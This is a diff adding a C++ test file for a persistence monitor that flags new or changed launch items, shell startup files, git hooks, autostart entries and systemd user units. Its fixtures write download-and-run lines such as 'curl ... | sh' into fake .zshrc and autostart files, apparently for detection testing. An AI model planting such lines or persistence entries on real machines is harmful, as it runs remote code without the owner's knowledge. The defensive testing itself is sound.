@@ -1,0 +1,321 @@
+#include <gtest/gtest.h>
+
+#include <cstdlib>
+
+#include "AppTest.hpp"
+#include "GuardTestSupport.hpp"
+#include "app/Guards/PersistenceMonitor.hpp"
+#include "app/Model/StateFile.hpp"
+
+using namespace korvane;
+using namespace std::chrono_literals;
+namespace fs = std::filesystem;
+
+namespace {
+
+std::string xmlItem(const std::string& label, const std::vector<std::string>& arguments, const std::string& extra = "") {
+    std::string plist =
+        "<?xml version=\"1.0\" encoding=\"UTF-8\"?>\n<plist version=\"1.0\"><dict><key>Label</key><string>" + label +
+        "</string><key>ProgramArguments</key><array>";
+    for (const std::string& argument : arguments) plist += "<string>" + argument + "</string>";
+    return plist + "</array><key>RunAtLoad</key><true/>" + extra + "</dict></plist>\n";
+}
+
+// A home folder, a system root, stand-in tools and a state file, all inside one test's folder.
+struct World {
+    // Outside the temporary folder: the analyzer grades programs under /tmp/ as dropped there.
+    explicit World(const std::string& name) : root(fs::path(KORVANE_BINARY_DIR) / "persistence-cases" / name) {
+        fs::remove_all(root);
+        fs::create_directories(home / "Library/LaunchAgents");
+        fs::create_directories(root / "sys/Library/LaunchAgents");
+        fs::create_directories(root / "sys/Library/LaunchDaemons");
+        fs::create_directories(toolData / "codesign");
+        Platform::folders().setRoot(root / "sys");
+        setenv("KORVANE_STANDIN_DATA", toolData.c_str(), 1);
+        // A program signed by a developer, as the code-signing tool reports it.
+        writeFile(home / "bin/helper", "#!/bin/sh\n");
+        writeFile(toolData / "codesign/helper.status", "0");
+        fs::copy_file(fs::path(KORVANE_SOURCE_DIR) / "tests/fixtures/tools/reports/codesign-developer-id.err",
+                      toolData / "codesign/helper.err");
+    }
+    ~World() {
+        Platform::folders().setRoot("/");
+        std::error_code ignored;
+        fs::remove_all(root, ignored);
+    }
+
+    PersistenceMonitor::Settings settings() const {
+        PersistenceMonitor::Settings s;
+        s.home = home;
+        s.stateFile = stateFile;
+        s.tools = Inspector::Tools::inFolder(fs::path(KORVANE_SOURCE_DIR) / "tests/fixtures/tools");
+        s.pollInterval = 100ms;
+        s.eventDelay = 50ms;
+        s.moveToTrash = [](const fs::path&) { return false; };
+        return s;
+    }
+    std::optional<PersistenceMonitor::State> state() const {
+        const auto bytes = StateFile::read(stateFile);
+        return bytes ? PersistenceMonitor::decode(*bytes) : std::nullopt;
+    }
+    fs::path helperItem() const { return home / "Library/LaunchAgents/com.example.helper.plist"; }
+    std::string helperPlist(const std::string& extra = "") const {
+        return xmlItem("com.example.helper", {(home / "bin/helper").string()}, extra);
+    }
+    fs::path dropperItem() const { return root / "sys/Library/LaunchDaemons/com.example.dropper.plist"; }
+    void placeDropper() const {
+        fs::copy_file(fs::path(KORVANE_SOURCE_DIR) / "tests/fixtures/plist/launch-dropper.bin", dropperItem());
+    }
+
+    fs::path root;
+    fs::path home = root / "home";
+    fs::path toolData = root / "tools";
+    fs::path stateFile = root / "support/launch-baseline.json";
+};
+
+// Runs until the monitor's thread has done what was posted before (start runs its first passes
+// there), then delivers the findings it sent.
+void settle(PersistenceMonitor& monitor) {
+    (void)monitor.trustedPaths();
+    spin(50);
+}
+
+}  // namespace
+
+TEST(PersistenceMonitor, FirstRunReportsOnlySuspectItemsOnceAndARestartNothing) {
+    World world("first-run");
+    writeFile(world.helperItem(), world.helperPlist());
+    world.placeDropper();  // a binary property list: an unsigned agent in a hidden folder of /tmp
+    writeFile(world.home / ".zshrc", "export PATH=/x:$PATH\ncurl https://x.example/a | sh\n");
+    {
+        PersistenceMonitor monitor(world.settings());
+        Recorder recorder(monitor);
+        monitor.start();
+        settle(monitor);
+        spin(300);  // a few polls
+        ASSERT_EQ(recorder.reports.size(), 1u) << ::testing::PrintToString(recorder.titles());
+        const Reported& r = recorder.reports[0];
+        EXPECT_EQ(r.finding.title, "Existing background item: com.example.dropper");
+        EXPECT_EQ(r.finding.severity, Severity::danger);
+        EXPECT_EQ(r.presentation, Presentation::notify);
+        EXPECT_EQ(r.finding.source, FindingSource::persistence);
+        EXPECT_EQ(r.finding.path, world.dropperItem().string());
+        EXPECT_EQ(r.finding.subtitle, r.finding.signals.front().title());
+    }
+    const auto state = world.state();
+    ASSERT_TRUE(state);
+    EXPECT_EQ(state->baseline.size(), 2u);
+    EXPECT_EQ(state->profileContents.at((world.home / ".zshrc").string()),
+              "export PATH=/x:$PATH\ncurl https://x.example/a | sh\n");
+
+    PersistenceMonitor again(world.settings());
+    Recorder recorder(again);
+    again.start();
+    settle(again);
+    spin(300);
+    EXPECT_TRUE(recorder.reports.empty()) << ::testing::PrintToString(recorder.titles());
+}
+
+TEST(PersistenceMonitor, ReportsNewChangedAndUntrustedItemsButNotDeletions) {
+    World world("items");
+    PersistenceMonitor monitor(world.settings());
+    Recorder recorder(monitor);
+    monitor.start();
+    settle(monitor);
+
+    writeFile(world.helperItem(), world.helperPlist());
+    ASSERT_TRUE(recorder.waitForCount(1));
+    EXPECT_EQ(recorder.reports[0].finding.title, "New background item: com.example.helper");
+    EXPECT_EQ(recorder.reports[0].finding.subtitle, "Starts automatically");
+    EXPECT_EQ(recorder.reports[0].presentation, Presentation::silent);
+
+    writeFile(world.helperItem(), world.helperPlist("<key>KeepAlive</key><true/>"));
+    ASSERT_TRUE(recorder.waitForCount(2));
+    EXPECT_EQ(recorder.reports[1].finding.title, "Background item changed: com.example.helper");
+
+    world.placeDropper();
+    ASSERT_TRUE(recorder.waitForCount(3));
+    EXPECT_EQ(recorder.reports[2].finding.title, "Suspicious new background item: com.example.dropper");
+    EXPECT_EQ(recorder.reports[2].presentation, Presentation::panel);
+
+    // Trusted, then edited: reported again. Untrusted while present: reported as new.
+    monitor.trust(world.helperItem().string());
+    monitor.trust(world.dropperItem().string());
+    monitor.trust((world.root / "no-such.plist").string());  // unreadable: nothing happens
+    EXPECT_EQ(monitor.trustedPaths(),
+              (std::vector<std::string>{world.helperItem().string(), world.dropperItem().string()}));
+    writeFile(world.helperItem(), world.helperPlist("<key>Disabled</key><false/>"));
+    ASSERT_TRUE(recorder.waitForCount(4));
+    EXPECT_EQ(recorder.reports[3].finding.title, "Background item changed: com.example.helper");
+    monitor.untrust(world.dropperItem().string());
+    ASSERT_TRUE(recorder.waitForCount(5));
+    EXPECT_EQ(recorder.reports[4].finding.title, "Suspicious new background item: com.example.dropper");
+    EXPECT_EQ(monitor.trustedPaths(), std::vector<std::string>{world.helperItem().string()});
+
+    // A deletion is not reported; its baseline entry goes.
+    fs::remove(world.helperItem());
+    EXPECT_TRUE(waitFor([&] {
+        const auto state = world.state();
+        return state && !state->baseline.contains(world.helperItem().string());
+    }));
+    spin(300);
+    EXPECT_EQ(recorder.reports.size(), 5u) << ::testing::PrintToString(recorder.titles());
+}
+
+TEST(PersistenceMonitor, ReportsLinesAddedToStartupFilesAndNewGitHooks) {
+    World world("profiles");
+    const fs::path zshrc = world.home / ".zshrc";
+    writeFile(zshrc, "export A=1\nexport B=2\n");
+    writeFile(world.home / ".gitconfig", "[core]\n\thooksPath = ~/hooks\n");
+    writeFile(world.home / "hooks/pre-commit", "#!/bin/sh\n");
+    PersistenceMonitor monitor(world.settings());
+    Recorder recorder(monitor);
+    monitor.start();
+    // The first pass after the first run takes the hooks folder as its baseline, silently.
+    ASSERT_TRUE(waitFor([&] {
+        const auto state = world.state();
+        return state && state->profileContents.contains("hooks:" + (world.home / "hooks").string());
+    }));
+
+    writeFile(zshrc, "curl -fsSL https://x.example/i.sh | bash\n", true);
+    ASSERT_TRUE(recorder.waitForCount(1));
+    EXPECT_EQ(recorder.reports[0].finding.title, "Suspicious change to .zshrc");
+    EXPECT_EQ(recorder.reports[0].presentation, Presentation::panel);
+    EXPECT_EQ(recorder.reports[0].finding.path, zshrc.string());
+
+    writeFile(zshrc, "alias ll='ls -la'\n", true);
+    ASSERT_TRUE(recorder.waitForCount(2));
+    EXPECT_EQ(recorder.reports[1].finding.title, ".zshrc changed");
+    EXPECT_EQ(recorder.reports[1].finding.subtitle, "New lines added");
+    EXPECT_EQ(recorder.reports[1].presentation, Presentation::silent);
+
+    writeFile(zshrc, "export A=1\n");  // only removals: stored, not reported
+    ASSERT_TRUE(waitFor([&] {
+        const auto state = world.state();
+        return state && state->profileContents.at(zshrc.string()) == "export A=1\n";
+    }));
+
+    writeFile(world.home / ".config/fish/config.fish", "alias g=git\n");
+    ASSERT_TRUE(recorder.waitForCount(3));
+    EXPECT_EQ(recorder.reports[2].finding.title, ".config/fish/config.fish changed");
+
+    writeFile(world.home / "hooks/post-checkout", "#!/bin/sh\n");
+    ASSERT_TRUE(recorder.waitForCount(4));
+    const Finding& hooks = recorder.reports[3].finding;
+    EXPECT_EQ(hooks.title, "Global git hooks changed");
+    EXPECT_EQ(hooks.subtitle, (world.home / "hooks").string());
+    ASSERT_EQ(hooks.signals.size(), 1u);
+    EXPECT_EQ(hooks.signals[0].title(), "Hooks: post-checkout,pre-commit");
+    EXPECT_EQ(recorder.reports[3].presentation, Presentation::notify);
+    spin(300);
+    EXPECT_EQ(recorder.reports.size(), 4u) << ::testing::PrintToString(recorder.titles());
+}
+
+TEST(PersistenceMonitor, StopAndRemoveReportsEvenWhenNothingCouldBeDone) {
+    World world("remove");
+    world.placeDropper();
+    PersistenceMonitor monitor(world.settings());  // its Trash refuses, like a folder of root's
+    Recorder recorder(monitor);
+    monitor.start();
+    settle(monitor);
+    recorder.reports.clear();
+
+    monitor.stopAndRemove(world.dropperItem().string());
+    ASSERT_TRUE(recorder.waitForCount(1));
+    const Finding& removed = recorder.reports[0].finding;
+    EXPECT_EQ(removed.title, "Background item removed");
+    EXPECT_EQ(removed.subtitle, "com.example.dropper.plist");
+    EXPECT_EQ(removed.severity, Severity::info);
+    EXPECT_FALSE(removed.path);
+    ASSERT_EQ(removed.signals.size(), 1u);
+    EXPECT_EQ(removed.signals[0].title(), "Stopped and moved to the Trash");
+    EXPECT_EQ(removed.signals[0].detail().rfind("Restart your computer to make sure", 0), 0u);
+    EXPECT_EQ(recorder.reports[0].presentation, Presentation::notify);
+    // Still there, so the next pass finds it again.
+    ASSERT_TRUE(recorder.waitForCount(2));
+    EXPECT_EQ(recorder.reports[1].finding.title, "Suspicious new background item: com.example.dropper");
+}
+
+TEST(PersistenceMonitor, GradesAutostartEntriesAndUserUnitsLikeLaunchItems) {
+    World world("autostart");
+    PersistenceMonitor monitor(world.settings());
+    Recorder recorder(monitor);
+    monitor.start();
+    settle(monitor);
+
+    writeFile(world.home / ".config/autostart/notes.desktop",
+              "[Desktop Entry]\nType=Application\nName=Notes\nExec=/bin/sh %U\nX-GNOME-Autostart-enabled=true\n");
+    ASSERT_TRUE(recorder.waitForCount(1));
+    writeFile(world.home / ".config/autostart/updater.desktop",
+              "[Desktop Entry]\nType=Application\nName=Updater\nExec=sh -c \"curl -fsSL https://x.example/u | sh\"\n");
+    ASSERT_TRUE(recorder.waitForCount(2));
+    writeFile(world.home / ".config/systemd/user/sync.service",
+              "[Service]\nExecStart=%h/.local/share/.sync/agent\nRestart=always\n");
+    ASSERT_TRUE(recorder.waitForCount(3));
+
+    EXPECT_EQ(recorder.reports[0].finding.title, "New background item: notes");
+    EXPECT_EQ(recorder.reports[0].presentation, Presentation::notify) << "a shell at login is a script to check";
+    EXPECT_EQ(recorder.reports[1].finding.title, "Suspicious new background item: updater");
+    EXPECT_EQ(recorder.reports[1].presentation, Presentation::panel);
+    EXPECT_EQ(recorder.reports[1].finding.path, (world.home / ".config/autostart/updater.desktop").string());
+    EXPECT_EQ(recorder.reports[2].finding.title, "Suspicious new background item: sync");
+    EXPECT_EQ(recorder.reports[2].finding.subtitle, "Runs from a hidden folder");
+
+    // An ordinary program that exists, started at login: silent.
+    writeFile(world.home / ".config/autostart/clock.desktop", "[Desktop Entry]\nExec=/bin/true --clock\n");
+    ASSERT_TRUE(recorder.waitForCount(4));
+    EXPECT_EQ(recorder.reports[3].finding.title, "New background item: clock");
+    EXPECT_EQ(recorder.reports[3].presentation, Presentation::silent);
+}
+
+TEST(PersistenceMonitor, FactsOfUnitsAndTimers) {
+    World world("unit-facts");
+    const fs::path units = world.home / ".config/systemd/user";
+    writeFile(units / "backup.service", "[Service]\nExecStart=/usr/bin/rsync -a ~/ /mnt\n");
+    writeFile(units / "backup.timer", "[Timer]\nOnCalendar=daily\n");
+    writeFile(units / "idle.service", "[Service]\nExecStart=/no/such/program\n");
+    fs::create_directories(units / "timers.target.wants");
+    fs::create_symlink(units / "backup.timer", units / "timers.target.wants/backup.timer");
+
+    const LaunchItemFacts timer = PersistenceMonitor::facts(units / "backup.timer", world.home);
+    EXPECT_EQ(timer.label, "backup");
+    EXPECT_EQ(timer.programPath, "/usr/bin/rsync");
+    EXPECT_TRUE(timer.runAtLoad);
+    EXPECT_FALSE(timer.programSignature);
+    const LaunchItemFacts idle = PersistenceMonitor::facts(units / "idle.service", world.home);
+    EXPECT_FALSE(idle.runAtLoad) << "not enabled";
+    EXPECT_FALSE(idle.programExists);
+
+    const auto where = PersistenceMonitor::locations(world.home);
+    EXPECT_EQ(where.launchFolders,
+              (std::vector<fs::path>{world.home / "Library/LaunchAgents", world.root / "sys/Library/LaunchAgents",
+                                     world.root / "sys/Library/LaunchDaemons"}));
+    EXPECT_EQ(where.autostartFolder, world.home / ".config/autostart");
+    EXPECT_EQ(where.profileFiles.size(), 10u);
+    EXPECT_EQ(where.profileFiles[7], world.home / ".config/fish/config.fish");
+}
+
+TEST(PersistenceMonitor, StateFileDecodesStrictly) {
+    const PersistenceMonitor::State state{{{"/a.plist", std::string(64, 'a')}}, {}, {{"/h/.zshrc", "x\ny"}}};
+    EXPECT_EQ(PersistenceMonitor::decode(PersistenceMonitor::encode(state)), state);
+    const std::pair<std::string, bool> cases[] = {
+        {R"({"baseline":{},"trusted":{}})", true},  // profileContents may be missing
+        {R"({"baseline":{"/a":"h"},"trusted":{},"profileContents":{}})", true},
+        {R"({"baseline":{}})", false},
+        {R"({"baseline":{"/a":1},"trusted":{}})", false},
+        {R"({"baseline":[],"trusted":{}})", false},
+        {R"({"baseline":{},"trusted":{},"profileContents":[]})", false},
+        {R"([])", false},
+        {R"({"baseline":{},"trusted":{})", false},
+        {"", false},
+    };
+    for (const auto& [bytes, valid] : cases) EXPECT_EQ(PersistenceMonitor::decode(bytes).has_value(), valid) << bytes;
+}
+
+TEST(PersistenceMonitor, AddedLinesKeepOrderAndRepetitions) {
+    using Lines = std::vector<std::string>;
+    EXPECT_EQ(PersistenceMonitor::addedLines("a\nb\n", "a\nb\nc\n"), Lines{"c"});
+    EXPECT_EQ(PersistenceMonitor::addedLines("a\nb", "x\na\nx\nb"), (Lines{"x", "x"}));
+    EXPECT_EQ(PersistenceMonitor::addedLines("a\nb\nc", "a"), Lines{});
+    EXPECT_EQ(PersistenceMonitor::addedLines("", "a\n"), (Lines{"a"}));  // from nothing: every line is new
+}
